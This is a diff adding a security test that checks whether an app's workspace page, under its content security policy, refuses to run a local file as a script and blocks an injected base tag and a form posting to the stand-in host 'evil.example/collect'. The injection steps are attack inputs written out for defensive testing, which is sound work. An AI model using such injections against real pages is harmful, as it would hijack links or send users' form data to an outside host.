@@ -82,3 +82,44 @@ test('uploads read only files the user chose', async ({ startApp, service }) => 
   expect(path).toBe(chosen);
   expect(await upload(chosen)).toBe('uploaded');
 });
+
+test('the workspace page runs no local file as its script, and takes no foreign base or form target', async ({
+  startApp,
+}) => {
+  const shell = await startApp();
+  const page = await signIn(shell, member);
+  // A file the user opened or downloaded, which a message's markup could name.
+  const evil = join(mkdtempSync(join(tmpdir(), 'kd-opened-')), 'invoice.js');
+  writeFileSync(evil, 'window.__ranLocalFile = true;');
+  const outcome = await page.evaluate(async (src) => {
+    const violations: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
+    const loaded = await new Promise<string>((resolve) => {
+      const script = document.createElement('script');
+      script.src = src;
+      script.onload = () => resolve('loaded');
+      script.onerror = () => resolve('refused');
+      document.head.append(script);
+    });
+    const base = document.createElement('base');
+    base.href = 'https://evil.example/';
+    document.head.prepend(base);
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/collect';
+    form.method = 'post';
+    document.body.append(form);
+    form.submit();
+    await new Promise((r) => setTimeout(r, 200));
+    return {
+      loaded,
+      ran: Boolean((window as { __ranLocalFile?: boolean }).__ranLocalFile),
+      baseURI: document.baseURI,
+      violations,
+    };
+  }, `file://${evil}`);
+  expect(outcome.loaded).toBe('refused');
+  expect(outcome.ran).toBe(false);
+  expect(outcome.baseURI).not.toContain('evil.example');
+  expect(outcome.violations).toEqual(expect.arrayContaining(['base-uri', 'form-action']));
+  expect(page.url()).toMatch(/index\.html$/);
+});
